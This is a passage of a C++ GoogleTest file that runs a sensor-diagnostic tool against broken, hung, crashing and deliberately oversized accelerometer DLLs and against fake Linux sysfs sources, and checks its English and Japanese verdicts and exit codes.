// The sensor check: the real sensorcheck.exe against broken libraries at the
// fixed path, its arguments, its trace (round trip, a file that is there, a
// disk that fills up), and its verdicts directly.
#include <gtest/gtest.h>

#include <functional>
#include <iostream>
#include <map>
#include <vector>

#include "advice_key.h"
#include "check_text.h"
#include "messages.h"
#include "pe_image.h"
#include "sensorcheck.h"
#include "crafted_dll.h"
#include "support/fake_sensor_support.h"
#include "fake_sysfs.h"
#include "support/test_support.h"

#include <sensorsapi.h>

namespace {

struct CheckRun {
    DWORD ExitCode;
    std::string Output;     // every run of white space as one space
    std::string Raw;        // the bytes as they came through the pipe
};

// Collapses line ends and the wrapped text's indentation, so that a phrase
// reads the same wherever the check broke its lines.
std::string Flattened(const std::string &text)
{
    // Leading white space is dropped and a single trailing space may remain: "a\r\n   b\r\n"
    // becomes "a b ".
    std::string flat;
    for (char c : text) {
        bool space = c == ' ' || c == '\r' || c == '\n' || c == '\t';
        if (!space)
            flat += c;
        else if (!flat.empty() && flat.back() != ' ')
            flat += ' ';
    }
    return flat;
}

// Starts the real sensorcheck.exe with its output and errors in a pipe, reads
// until it ends, and ends it after `milliseconds` if it hangs.
CheckRun RunSensorCheck(const std::wstring &arguments, DWORD milliseconds = 60000)
{
    CheckRun run = {0xFFFFFFFF, "", ""};
    SECURITY_ATTRIBUTES inherit = {sizeof(inherit), NULL, TRUE};
    HANDLE hRead = NULL, hWrite = NULL;
    if (!CreatePipe(&hRead, &hWrite, &inherit, 0)) {
        ADD_FAILURE() << "CreatePipe: error " << GetLastError();
        return run;
    }
    SetHandleInformation(hRead, HANDLE_FLAG_INHERIT, 0);

    std::wstring exe = BesideThisProgram(L"sensorcheck.exe");
    std::wstring commandLine = L"\"" + exe + L"\" " + arguments;
    STARTUPINFOW si = {};
    si.cb = sizeof(si);
    si.dwFlags = STARTF_USESTDHANDLES;
    si.hStdInput = GetStdHandle(STD_INPUT_HANDLE);
    si.hStdOutput = hWrite;
    si.hStdError = hWrite;
    PROCESS_INFORMATION pi = {};
    BOOL started = CreateProcessW(exe.c_str(), &commandLine[0], NULL, NULL, TRUE, CREATE_NO_WINDOW, NULL, NULL, &si,
                                  &pi);
    CloseHandle(hWrite);
    if (!started) {
        ADD_FAILURE() << "starting " << Narrow(exe) << ": error " << GetLastError();
        CloseHandle(hRead);
        return run;
    }

    std::string raw;
    DWORD start = GetTickCount();
    for (;;) {
        DWORD available = 0;
        if (!PeekNamedPipe(hRead, NULL, 0, NULL, &available, NULL))
            break;  // the child has ended and the pipe is drained
        if (available > 0) {
            char chunk[4096];
            DWORD got = 0;
            if (!ReadFile(hRead, chunk, sizeof(chunk), &got, NULL))
                break;
            raw.append(chunk, got);
        } else if (GetTickCount() - start >= milliseconds) {
            ADD_FAILURE() << "sensorcheck " << Narrow(arguments) << " still runs after " << milliseconds << " ms";
            TerminateProcess(pi.hProcess, 0xDEAD);
            break;
        } else {
            Sleep(10);
        }
    }
    WaitForSingleObject(pi.hProcess, 10000);
    GetExitCodeProcess(pi.hProcess, &run.ExitCode);
    CloseHandle(pi.hProcess);
    CloseHandle(pi.hThread);
    CloseHandle(hRead);
    run.Output = Flattened(raw);
    run.Raw = raw;
    return run;
}

// What Windows' display language is for this entry: Wine takes it from LANG.
bool SystemSpeaksJapanese()
{
    return PRIMARYLANGID(GetUserDefaultUILanguage()) == LANG_JAPANESE;
}

// Japanese text wraps between any two characters, so a phrase is looked for
// with no white space in it or in the output.
std::string WithoutSpaces(const std::string &text)
{
    std::string bare;
    for (char c : text)
        if (c != ' ' && c != '\r' && c != '\n' && c != '\t')
            bare += c;
    return bare;
}

bool Holds(const CheckRun &run, const std::string &phrase, bool japanese)
{
    if (japanese)
        return WithoutSpaces(run.Raw).find(WithoutSpaces(phrase)) != std::string::npos;
    return run.Output.find(phrase) != std::string::npos;
}


// A machine at rest as a live sensor reports it: the averages moving by one
// count, the raw values by noise.
SensorRecord Resting(DWORD i, WORD zeroX, WORD zeroY, WORD offsetY, signed char temperature)
{
    // Fields not set below stay 0, PresentState among them.
    SensorRecord record = {};
    record.LatestAccelDataX = static_cast<WORD>(zeroX + i % 2);
    // With zeroY = 500 and offsetY = 6 the average alternates between 506 and 507, so calibrated y
    // is 6 or 7 with a mean of 6.5 over an even number of samples.
    record.LatestAccelDataY = static_cast<WORD>(zeroY + offsetY + i % 2);
    record.LatestRawAccelDataX = static_cast<WORD>(record.LatestAccelDataX + i % 3);
    // The raw Y adds a cycle of five to a cycle of two and so repeats only every ten samples,
    // which is the length of a one-second run.
    record.LatestRawAccelDataY = static_cast<WORD>(record.LatestAccelDataY + i % 5);
    record.Temperature = temperature;
    record.LatestZeroG_X = zeroX;
    record.LatestZeroG_Y = zeroY;
    return record;
}

// The stand-in answers these for one second of samples, then fails.
const DWORD ONE_SECOND_OF_CALLS = 10;
// The same arguments given to RestingRun yield the same ten records in memory, so a verdict can be
// tested with or without the real program.
void QueueResting(WORD zeroX, WORD zeroY, WORD offsetY, signed char temperature)
{
    InstallSensorLibrary(SENSOR_STANDIN);
    // Once the queue is empty the mode answers 0. A check that made more than ten calls would
    // therefore report failed ones.
    ResetStandIn(STANDIN_MODE_FAIL);
    for (DWORD i = 0; i < ONE_SECOND_OF_CALLS; i++) {
        SensorRecord record = Resting(i, zeroX, zeroY, offsetY, temperature);
        ASSERT_TRUE(QueueStandInSample(1, &record));
    }
}

class SensorCheckTest : public InstalledSensorTest {
protected:
    void TearDown() override
    {
        ResetStandIn(STANDIN_MODE_SIMULATE);
        InstalledSensorTest::TearDown();
    }
};

struct BrokenLibrary {
    const char *Name;
    std::function<void()> Install;
    DWORD ExitCode;
    std::vector<std::string> Said;          // phrases the output must hold in English
    std::vector<std::string> SaidJapanese;  // and in Japanese, as UTF-8
};

// Runs the check in the language of the system, or of --lang when `language` is given.
void ExpectCheck(const BrokenLibrary &library, const wchar_t *language = NULL)
{
    SCOPED_TRACE(library.Name);
    bool japanese = language != NULL ? lstrcmpW(language, L"ja") == 0 : SystemSpeaksJapanese();
    library.Install();
    std::wstring arguments = L"--seconds 1";
    if (language != NULL)
        arguments += std::wstring(L" --lang ") + language;
    CheckRun run = RunSensorCheck(arguments);
    EXPECT_EQ(library.ExitCode, run.ExitCode) << run.Output;
    std::vector<std::string> said = japanese ? library.SaidJapanese : library.Said;
    char result[32];
    wsprintfA(result, japanese ? "(終了コード %lu)。" : "(exit code %lu).",
              library.ExitCode);
    said.push_back(result);
    for (const std::string &phrase : said)
        EXPECT_TRUE(Holds(run, phrase, japanese)) << "missing \"" << phrase << "\" in: " << run.Raw;
}

// The verdict on each broken library, with phrases in English and Japanese.
std::vector<BrokenLibrary> BrokenLibraries()
{
    const std::string path = "C:\\WINDOWS\\system32\\Sensor.DLL";
    std::vector<BrokenLibrary> libraries = {
        {"no file", [] { InstallSensorLibrary(SENSOR_MISSING); }, CHECK_NO_LIBRARY,
         {"PROBLEM There is no file at " + path + ".", "(error 126), which TAMBRILO shows",
          "what to do Install the sensor's 32-bit Sensor.DLL, or a TAMBRILO bridge, at exactly " + path},
         {"問題 " + path + " にファイルがありません。", "(エラー 126) を返します",
          "対処方法 センサー付属の 32 ビット版 Sensor.DLL か TAMBRILO のブリッジを、必ず " + path + " に"}},
        {"a text file renamed", [] { InstallTextAsSensorLibrary("This is not a library.\r\n"); }, CHECK_NOT_32BIT_DLL,
         {"(24 bytes) is not a Windows program file at all", "its first bytes are 54 68 69 73 20 69 73 20",
          "(error 193), which TAMBRILO shows", "something else renamed"},
         {"(24 バイト) は Windows のプログラム ファイルではありません", "先頭のバイトは 54 68 69 73 20 69 73 20",
          "(エラー 193) を返します", "別のファイルの名前を変えたもの"}},
        {"an empty file", [] { InstallTextAsSensorLibrary(""); }, CHECK_NOT_32BIT_DLL,
         {"The file at " + path + " is empty (0 bytes)."}, {path + " は空のファイルです (0 バイト)。"}},
        {"too many sections for a library",
         [] {
             std::vector<BYTE> image = CraftDll(4096, 1000);
             InstallBytesAsSensorLibrary(image.data(), static_cast<DWORD>(image.size()));
         },
         CHECK_NOT_32BIT_DLL, {"is not a plausible sensor library: 1,000 sections. The check does not load it."},
         {"はセンサー ライブラリとは考えられません (1,000 個のセクション)。このチェックでは読み込みません。"}},
        {"a program, not a DLL", [] { InstallFileAsSensorLibrary(L"TAMBRILO.exe"); }, CHECK_NOT_32BIT_DLL,
         {"is a 32-bit program (an .exe renamed), not a DLL"},
         {"DLL ではなく、32 ビットのプログラム (名前を変えた .exe) です"}},
        {"its start-up fails", [] { InstallFileAsSensorLibrary(L"SensorFixture_InitFails.dll"); },
         CHECK_DOES_NOT_LOAD,
         {"The file is there:", "a 32-bit DLL", "PROBLEM Windows does not load the library:", "(error 1114)",
          "start-up failed"},
         {"OK ファイルがあります:", "32 ビット DLL です", "問題 Windows でライブラリを読み込めません:",
          "(エラー 1114)", "初期化処理が失敗した"}},
        {"a DLL it needs is missing", [] { InstallFileAsSensorLibrary(L"SensorFixture_NeedsMissingDll.dll"); },
         CHECK_DOES_NOT_LOAD,
         {"PROBLEM Windows does not load the library:", "(error 126)",
          "It needs SensorFixture_Runtime.dll, which Windows does not find.",
          "reinstall the library with everything it came with"},
         {"(エラー 126)", "このライブラリには SensorFixture_Runtime.dll が必要ですが、Windows はそれを見つけられません。",
          "付属のファイル一式と一緒にインストールし直してください"}},
        {"export missing", [] { InstallSensorLibrary(SENSOR_NO_EXPORT); }, CHECK_NO_EXPORT,
         {"has no export named ShockproofGetAccelerometerData", "(error 127), which TAMBRILO shows",
          "exports are: ", ", and more.", "This is not the sensor's library"},
         {"ShockproofGetAccelerometerData という名前のエクスポートがありません", "(エラー 127)", "エクスポートは次の",
          " ほか。", "これはセンサーのライブラリではない"}},
        {"decorated export only", [] { InstallFileAsSensorLibrary(L"SensorFixture_Decorated.dll"); }, CHECK_NO_EXPORT,
         {"has no export named ShockproofGetAccelerometerData",
          "It exports _ShockproofGetAccelerometerData@4 instead: the same function under the decorated name",
          "EXPORTS ShockproofGetAccelerometerData",
          "/EXPORT:ShockproofGetAccelerometerData=_ShockproofGetAccelerometerData@4"},
         {"代わりに _ShockproofGetAccelerometerData@4 をエクスポートしています", "装飾名が付いたもの",
          "EXPORTS ShockproofGetAccelerometerData",
          "/EXPORT:ShockproofGetAccelerometerData=_ShockproofGetAccelerometerData@4"}},
        {"a near name", [] { InstallFileAsSensorLibrary(L"SensorFixture_NearName.dll"); }, CHECK_NO_EXPORT,
         {"It exports ShockProofGetAccelerometerData, which is close but not the same", "case included",
          "export exactly ShockproofGetAccelerometerData"},
         {"ShockProofGetAccelerometerData をエクスポートしていますが、似ているだけで同じ名前ではありません",
          "大文字と小文字も区別して", "名前が正確に ShockproofGetAccelerometerData となるように"}},
        {"every call failing",
         [] {
             InstallSensorLibrary(SENSOR_STANDIN);
             ResetStandIn(STANDIN_MODE_FAIL);
         },
         CHECK_NO_SAMPLES, {"10 calls", "10 returned 0 (100.0 %)", "Every one of the 10 calls returned 0"},
         {"呼び出し 10 回", "0 を返したのは 10 回 (100.0 %)", "10 回の呼び出しがすべて 0 を返しました"}},
        {"writes past the record", [] { InstallFileAsSensorLibrary(L"SensorFixture_Overrun.dll"); },
         CHECK_WRITES_PAST_RECORD, {"In 10 of 10 calls the library wrote past the 20-byte record"},
         {"10 回の呼び出し (全 10 回中) で、ライブラリは渡された 20 バイトのレコードを超えて書き込みました"}},
        {"a call that never returns", [] { InstallFileAsSensorLibrary(L"SensorFixture_Hangs.dll"); }, CHECK_HANGS,
         {"PROBLEM The library's sample call (ShockproofGetAccelerometerData) has not returned after 5 s",
          "its window would freeze"},
         {"問題 ライブラリの「サンプルの取得 (ShockproofGetAccelerometerData)」が 5 秒たっても戻りません",
          "ウィンドウが応答しなくなります"}},
        {"a call that crashes", [] { InstallFileAsSensorLibrary(L"SensorFixture_Crashes.dll"); }, CHECK_CRASHES,
         {"PROBLEM The library crashed in its sample call (ShockproofGetAccelerometerData) (exception 0xC0000005 at "
          "address",
          "TAMBRILO would crash the same way"},
         {"問題 ライブラリが「サンプルの取得 (ShockproofGetAccelerometerData)」の途中でクラッシュしました "
          "(例外 0xC0000005、アドレス",
          "TAMBRILO も同じようにクラッシュします"}},
        {"frozen readings",
         [] {
             InstallSensorLibrary(SENSOR_STANDIN);
             ResetStandIn(STANDIN_MODE_STEADY);
         },
         CHECK_FROZEN,
         {"Not one field changed over 10 samples, not even the raw values", "the library returns a fixed record"},
         {"10 個のサンプルを通して、どの項目も変わりませんでした", "ライブラリは固定の値を返していると考えられます"}},
        {"implausible zero-g", [] { QueueResting(512, 90, 0, 40); }, CHECK_ZERO_G,
         {"The zero-g references (X 512, Y 90) lie outside 256..767", "Recalibrate the sensor",
          "ok The readings change", "ok The temperature reads 40 C"},
         {"ゼロ G 基準値 (X 512、Y 90) が、センサーが静止時に示す範囲の中央 256～767 から外れています",
          "センサーを調整し直してください", "OK 読み取り値はサンプルごとに変わっています", "OK 温度は 40 °C で"}},
        {"implausible temperature", [] { QueueResting(512, 512, 0, -30); }, CHECK_TEMPERATURE,
         {"The temperature reads -30 C, outside 5..85 C"}, {"温度が -30 °C で、5～85 °C の範囲外です"}},
        {"calibrated y beyond the dead zone at rest", [] { QueueResting(500, 520, 6, 40); }, CHECK_OFF_CENTRE,
         {"The machine was at rest (averaged X and Y spread 0.50 and 0.50), yet calibrated y averaged +6.5, beyond "
          "the dead zone (|y| < 3): TAMBRILO's window would keep sliding right"},
         {"PC は静止していました (平均化した X と Y の標準偏差は 0.50 と 0.50) が、補正後の y の平均は +6.5 で、"
          "不感帯 (|y| < 3) を超えています。TAMBRILO のウィンドウはひとりでに右へ動き続けます。"}},
    };
    return libraries;
}

TEST_F(SensorCheckTest, ExplainsEachBrokenLibraryWithItsExitCode)
{
    for (const BrokenLibrary &library : BrokenLibraries())
        ExpectCheck(library);
}

// --lang beats the system's language, either way: the first verdicts of the
// table in the language that the system does not speak.
TEST_F(SensorCheckTest, TheLanguageOptionBeatsTheSystemLanguage)
{
    const wchar_t *other = SystemSpeaksJapanese() ? L"en" : L"ja";
    std::vector<BrokenLibrary> libraries = BrokenLibraries();
    for (size_t i = 0; i < 3; i++)
        ExpectCheck(libraries[i], other);
}

// Files made so that reading their tables name by name, or looking for every
// DLL they import, takes minutes to hours: the real program judges each in
// under 2 s more than it takes for an empty file.
TEST_F(SensorCheckTest, JudgesAHostileFileOfUpTo64MBInUnder2Seconds)
{
    // The allowance comes on top of the time for an empty file, so the slowness of the machine in
    // starting a process is not charged to the check.
    const DWORD budgetMs = 2000;
    struct Hostile {
        const char *Name;
        // Called inside the loop, so that only one image of up to 64 MB is in memory at a time.
        std::function<std::vector<BYTE>()> Craft;
        DWORD ExitCode;
        std::string Said;
    };
    // The third case stays exactly at EXPORT_LIMIT, so it passes the plausibility test and its
    // names do get read. It must be quick for another reason, and it ends with CHECK_NO_EXPORT
    // where the others end with CHECK_NOT_32BIT_DLL.
    const std::vector<Hostile> cases = {
        {"20,000 imports of a DLL that is nowhere", [] { return CraftImports(20000); }, CHECK_NOT_32BIT_DLL, "is not a plausible sensor library: 20,000 imported DLLs. The check does not load it."},
        {"1,000,000 export names of 60 MB in a file of 64 MB",
         [] { return CraftExportNames(1000000, LIBRARY_SIZE_LIMIT); }, CHECK_NOT_32BIT_DLL,
         "is not a plausible sensor library: 1,000,000 exported names."},
        {"as many export names as a library may have, each of 64 MB",
         [] { return CraftExportNames(EXPORT_LIMIT, LIBRARY_SIZE_LIMIT); }, CHECK_NO_EXPORT,
         "Its export directory is damaged."},
        {"1,000 sections", [] { return CraftDll(4096, 1000); }, CHECK_NOT_32BIT_DLL,
         "is not a plausible sensor library: 1,000 sections."},
        {"a byte more than 64 MB", [] { return CraftDll(LIBRARY_SIZE_LIMIT + 1); }, CHECK_NOT_32BIT_DLL,
         "is not a plausible sensor library: 67,108,865 bytes."},
    };
    // The empty file gives the baseline: starting the program, judging a file with nothing in it
    // and printing the result.
    InstallTextAsSensorLibrary("");
    DWORD start = GetTickCount();
    RunSensorCheck(L"--seconds 1");
    const DWORD emptyMs = GetTickCount() - start;
    for (const Hostile &c : cases) {
        SCOPED_TRACE(c.Name);
        std::vector<BYTE> image = c.Craft();
        InstallBytesAsSensorLibrary(image.data(), static_cast<DWORD>(image.size()));
        // The clock starts after crafting and installing, which take time of their own for 64 MB.
        start = GetTickCount();
        // A check that really took minutes is ended after 30 s, so a regression fails the test
        // without blocking it.
        CheckRun run = RunSensorCheck(L"--seconds 1", 30000);
        DWORD elapsedMs = GetTickCount() - start;
        EXPECT_LT(elapsedMs, emptyMs + budgetMs) << "an empty file took " << emptyMs << " ms";
        EXPECT_EQ(c.ExitCode, run.ExitCode) << run.Output;
        EXPECT_NE(std::string::npos, run.Output.find(c.Said)) << run.Output;
    }
}

TEST_F(SensorCheckTest, SaysAWorkingSensorWorks)
{
    const std::vector<BrokenLibrary> working = {
        {"the simulated laptop",
         [] {
             InstallSensorLibrary(SENSOR_STANDIN);
             ResetStandIn(STANDIN_MODE_SIMULATE);
         },
         CHECK_WORKS,
         {"ok The file is there:", "ok Windows loads it, and it exports ShockproofGetAccelerometerData.",
          "10 calls in ", "0 returned 0 (0.0 %)", "ok The readings change", "Result: the sensor works"},
         {"OK ファイルがあります:", "OK Windows はこのライブラリを読み込めます。ShockproofGetAccelerometerData もエクスポート",
          "呼び出し 10 回 (", "0 を返したのは 0 回 (0.0 %)", "OK 読み取り値はサンプルごとに変わっています",
          "結果: センサーは正常に動作しています", "項目 最小 最大 平均 標準偏差", "補正後の y"}},
        {"a described bridge at rest", [] { InstallFileAsSensorLibrary(L"SensorFixture_Described.dll"); },
         CHECK_WORKS, {"bridge It describes itself:", "At rest, calibrated y averaged +0.5: inside the dead zone"},
         {"ブリッジ ライブラリ自身による説明:", "静止時の補正後の y の平均は +0.5 で、不感帯の内側"}},
    };
    for (const BrokenLibrary &library : working)
        ExpectCheck(library);
}

// The bridge's lines as it wrote them, each whole on a line of its own under
// the label, and its advice under "what to do" (the fixture's works, so the
// advice stands after the verdicts).
TEST_F(SensorCheckTest, PrintsTheDescriptionLineByLineWithItsAdvice)
{
    InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
    CheckRun run = RunSensorCheck(L"--seconds 1 --lang en");
    EXPECT_EQ(static_cast<DWORD>(CHECK_WORKS), run.ExitCode) << run.Raw;
    const std::string indent(14, ' ');
    for (const char *line : {"fixture bridge", "source: not opened yet"})
        EXPECT_NE(std::string::npos, run.Raw.find("\r\n" + indent + line + "\r\n")) << line << " in:\n" << run.Raw;
    // A line wider than the console's goes on under itself.
    EXPECT_NE(std::string::npos, run.Output.find("readings: a resting machine, whose description runs on past the "
                                                 "width of a console line and goes on under itself"))
        << run.Raw;
    size_t readings = run.Raw.find("\r\n" + indent + "readings: ");
    ASSERT_NE(std::string::npos, readings) << run.Raw;
    size_t end = run.Raw.find("\r\n", readings + 2);
    EXPECT_LE(end - readings - 2, 79u) << run.Raw;
    EXPECT_EQ("\r\n" + indent, run.Raw.substr(end, 2 + indent.size())) << run.Raw;
    EXPECT_NE(' ', run.Raw[end + 2 + indent.size()]) << run.Raw;
    EXPECT_EQ(std::string::npos, run.Raw.find("advice:")) << "the advice line is not part of the block";
    size_t verdicts = run.Raw.find("At rest, calibrated y");
    size_t advice = run.Raw.find("\r\nwhat to do  Nothing: the fixture reads a machine at rest.\r\n");
    EXPECT_NE(std::string::npos, advice) << run.Raw;
    EXPECT_LT(verdicts, advice) << run.Raw;
}

// --describe makes the first call and prints a bridge's words after it,
// without sampling.
TEST_F(SensorCheckTest, DescribesTheLibraryAfterItsFirstCall)
{
    struct Described {
        const char *Name;
        void (*Install)();
        CheckExit ExitCode;
        std::vector<std::string> Said;
    };
    const Described cases[] = {
        {"a described bridge", [] { InstallFileAsSensorLibrary(L"SensorFixture_Described.dll"); }, CHECK_WORKS,
         {"fixture bridge source: not opened yet readings: a resting machine", "ok The first call gave a sample."}},
        {"every call failing",
         [] {
             InstallSensorLibrary(SENSOR_STANDIN);
             ResetStandIn(STANDIN_MODE_FAIL);
         },
         CHECK_NO_SAMPLES, {}},
        {"no file", [] { InstallSensorLibrary(SENSOR_MISSING); }, CHECK_NO_LIBRARY,
         {"C:\\WINDOWS\\system32\\Sensor.DLL"}},
        // What tools/run.sh --sensor linux prints on a machine without a sensor.
        {"the Linux bridge without an accelerometer", [] { InstallSensorLibrary(SENSOR_BRIDGE_LINUX); },
         CHECK_NO_SAMPLES,
         {"source: none found under ", "readings: 0", "last problem: no accelerometer under ",
          "what to do No accelerometer driver has made a device here. Load the driver for this machine's chip"}},
    };
    FakeTree empty;
    ASSERT_TRUE(MakeFakeTree(&empty));
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", TreeRoot(empty).c_str());
    for (const Described &c : cases) {
        SCOPED_TRACE(c.Name);
        c.Install();
        CheckRun run = RunSensorCheck(L"--describe --lang en");
        EXPECT_EQ(static_cast<DWORD>(c.ExitCode), run.ExitCode) << run.Output;
        for (const std::string &phrase : c.Said)
            EXPECT_NE(std::string::npos, run.Output.find(phrase)) << "missing \"" << phrase << "\" in: " << run.Output;
        EXPECT_EQ(std::string::npos, run.Output.find("Sampling")) << "nothing is sampled";
    }
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", NULL);
    RemoveTreePath(empty, "");
}

// A description that runs on past the buffer it was given ends the check with
// the crash verdict, whether it is the only one (--describe), the one before
// sampling or the one after: never a hang, nor the check's own memory overrun.
TEST_F(SensorCheckTest, ADescriptionWrittenPastItsBufferEndsTheCheckWithAVerdict)
{
    InstallFileAsSensorLibrary(L"SensorFixture_DescribeOverrun.dll");
    const struct {
        const char *Units;
        const char *FromCall;
        const wchar_t *Arguments;
        DWORD WithinMs;     // the watchdog's 5 s are the bound, sampling aside
    } cases[] = {
        {"1", "0", L"--describe", 5000},
        {"64", "0", L"--describe", 5000},
        {"4096", "0", L"--describe", 5000},
        {"64", "0", L"--seconds 1", 5000},
        {"4096", "0", L"--seconds 1", 5000},
        {"4096", "1", L"--seconds 1", 6000},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(std::string(c.Units) + " units past from describe call " + c.FromCall + ", " +
                     Narrow(c.Arguments));
        SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", c.Units);
        SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_FROM_CALL", c.FromCall);
        DWORD start = GetTickCount();
        CheckRun run = RunSensorCheck(std::wstring(c.Arguments) + L" --lang en", 30000);
        DWORD elapsedMs = GetTickCount() - start;
        EXPECT_EQ(static_cast<DWORD>(CHECK_CRASHES), run.ExitCode) << run.Output;
        EXPECT_LT(elapsedMs, c.WithinMs) << run.Output;
        const std::string overrun = "It wrote past the end of the " + std::to_string(BRIDGE_DESCRIPTION_LENGTH) +
                                    " characters that it was given for its description.";
        for (const std::string &phrase :
             {std::string("PROBLEM The library crashed in its description (TambriloSensorDescribe)"), overrun,
              std::string("(exit code 14).")})
            EXPECT_NE(std::string::npos, run.Output.find(phrase)) << "missing \"" << phrase << "\" in: " << run.Output;
    }
    SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", NULL);
    SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_FROM_CALL", NULL);
}

// A bridge's capability lines decide what its samples can show: no
// temperature is information, and readings that hold still are frozen only
// where the source's noise must show (a noisy source with steps of a count or
// more). Without the lines the verdicts are those on the sensor's own library.
TEST_F(SensorCheckTest, JudgesABridgesSamplesByWhatItsSourceCanKnow)
{
    struct Case {
        const char *Name;
        const char *Lines;          // the description's capability lines, each ended by '|'
        const char *Steady;         // "1": the readings hold still
        const char *Temperature;
        CheckExit ExitCode;
        std::vector<std::string> Said;
        std::vector<std::string> NotSaid;
    };
    const std::string stayedStill = "note The readings did not change: the machine stayed still.";
    const std::string noTemperature = "note No temperature: this sensor has none";
    const std::string ownLibrary = "Install the sensor's own library";
    const Case cases[] = {
        {"a sensor hub: still, no temperature",
         "temperature: none|resolution: 0.16|at rest: may hold still|advice key: linux-load-module; modules=hid|", "1",
         "0", CHECK_WORKS,
         {stayedStill, noTemperature, "Result: the sensor works (exit code 0).",
          "temperature: none resolution: 0.16 at rest: may hold still"},
         {"PROBLEM", "The temperature reads", "advice key"}},
        {"a chip finer than a count: its noise rounds away", "temperature: none|resolution: 0.156|at rest: noisy|",
         "1", "0", CHECK_WORKS, {stayedStill, noTemperature}, {"PROBLEM"}},
        {"a coarse noisy source that holds still is frozen", "temperature: given|resolution: 1|at rest: noisy|", "1",
         "40", CHECK_FROZEN,
         {"PROBLEM Not one field changed over 10 samples",
          "what to do Nothing: the fixture reads a machine at rest."},
         {ownLibrary, "stayed still"}},
        {"a source with a temperature that reads 0", "temperature: given|resolution: 1|at rest: noisy|", "0", "0",
         CHECK_TEMPERATURE,
         {"PROBLEM The temperature reads 0 C", "what to do The bridge passes on its source's temperature"},
         {ownLibrary, noTemperature}},
        {"lines it cannot read are unsaid", "temperature: maybe|resolution: 1e3|at rest: sometimes|", "1", "0",
         CHECK_FROZEN, {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0 C"}, {stayedStill}},
        {"no lines: as the sensor's own library", "", "1", "0", CHECK_FROZEN,
         {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0 C"}, {stayedStill, noTemperature}},
    };
    InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Name);
        SetEnvironmentVariableA("SENSOR_FIXTURE_LINES", c.Lines);
        SetEnvironmentVariableA("SENSOR_FIXTURE_STEADY", c.Steady);
        SetEnvironmentVariableA("SENSOR_FIXTURE_TEMPERATURE", c.Temperature);
        CheckRun run = RunSensorCheck(L"--seconds 1 --lang en");
        EXPECT_EQ(static_cast<DWORD>(c.ExitCode), run.ExitCode) << run.Output;
        for (const std::string &phrase : c.Said)
            EXPECT_NE(std::string::npos, run.Output.find(phrase)) << "missing \"" << phrase << "\" in: " << run.Output;
        for (const std::string &phrase : c.NotSaid)
            EXPECT_EQ(std::string::npos, run.Output.find(phrase)) << "\"" << phrase << "\" in: " << run.Output;
    }
    for (const char *name : {"SENSOR_FIXTURE_LINES", "SENSOR_FIXTURE_STEADY", "SENSOR_FIXTURE_TEMPERATURE"})
        SetEnvironmentVariableA(name, NULL);
}

// Rewrites a sysfs file in place (same length each time, so that a reader
// that holds it open sees each value whole) every 50 ms, cycling through the
// values, until StopNoise or for 20 s at most.
const char NOISE_STOP[] = "/.stop-noise";
void StartNoise(const FakeTree &tree, const std::string &path, const std::vector<std::string> &values)
{
    std::string list;
    for (const std::string &value : values)
        list += " '" + value + "'";
    ASSERT_TRUE(StartUnixShell("i=0; while [ $i -lt 400 ] && [ ! -e '" + TreeUnixPath(tree, NOISE_STOP) +
                               "' ]; do for v in" + list + "; do printf '%s\\n' \"$v\" 1<>'" +
                               TreeUnixPath(tree, path) + "'; sleep 0.05; i=$((i+1)); done; done"));
}

void StopNoise(const FakeTree &tree)
{
    WriteTreeFile(tree, NOISE_STOP, "");
    Sleep(500);
}

// Healthy sources at rest as the Linux bridge reads them: a HID sensor hub,
// whose readings hold still and which has no temperature; a MEMS chip of 1 mg
// a step, whose noise is finer than the record's counts; hdaps, with noise
// and a temperature. Each works, and nothing is called a problem.
TEST_F(SensorCheckTest, HealthySourcesAtRestThroughTheLinuxBridgeWork)
{
    const std::string iio = "/sys/bus/iio/devices/iio:device0/";
    const std::string hdaps = "/sys/devices/platform/hdaps/";
    struct Case {
        const char *Name;
        std::vector<std::pair<std::string, std::string>> Files;
        std::string NoisyFile;
        std::vector<std::string> Noise;
        std::vector<std::string> Said;
    };
    const Case cases[] = {
        {"a HID sensor hub (accel_3d), constant",
         {{iio + "name", "accel_3d\n"}, {iio + "in_accel_scale", "0.009806650\n"}, {iio + "in_accel_x_raw", "0\n"},
          {iio + "in_accel_y_raw", "0\n"}, {iio + "in_accel_z_raw", "-1000\n"}},
         "", {}, {"The readings did not change: the machine stayed still", "No temperature: this sensor has none"}},
        {"bmc150_accel at 1 mg a step with 2 steps of noise",
         {{iio + "name", "bmc150_accel\n"}, {iio + "in_accel_scale", "0.009806650\n"},
          {iio + "in_accel_x_raw", "12\n"}, {iio + "in_accel_y_raw", "12\n"}, {iio + "in_accel_z_raw", "1002\n"}},
         iio + "in_accel_y_raw", {"10", "11", "12", "13", "14", "13", "12", "11"},
         {"No temperature: this sensor has none"}},
        {"hdaps with noise and a temperature",
         {{hdaps + "position", "(500,520)\n"}, {hdaps + "calibrate", "(500,520)\n"}, {hdaps + "temp1", "41\n"}},
         hdaps + "position", {"(499,519)", "(500,520)", "(501,521)", "(500,520)"},
         {"ok The readings change", "ok The temperature reads"}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Name);
        FakeTree tree;
        ASSERT_TRUE(MakeFakeTree(&tree));
        ASSERT_TRUE(WriteTreeFiles(tree, c.Files));
        SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", TreeRoot(tree).c_str());
        InstallSensorLibrary(SENSOR_BRIDGE_LINUX);
        if (!c.NoisyFile.empty())
            StartNoise(tree, c.NoisyFile, c.Noise);
        CheckRun run = RunSensorCheck(L"--seconds 5 --lang en");
        EXPECT_EQ(static_cast<DWORD>(CHECK_WORKS), run.ExitCode) << run.Output;
        EXPECT_EQ(std::string::npos, run.Output.find("PROBLEM")) << run.Output;
        for (const std::string &phrase : c.Said)
            EXPECT_NE(std::string::npos, run.Output.find(phrase)) << "missing \"" << phrase << "\" in: " << run.Output;
        SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", NULL);
        if (!c.NoisyFile.empty())
            StopNoise(tree);
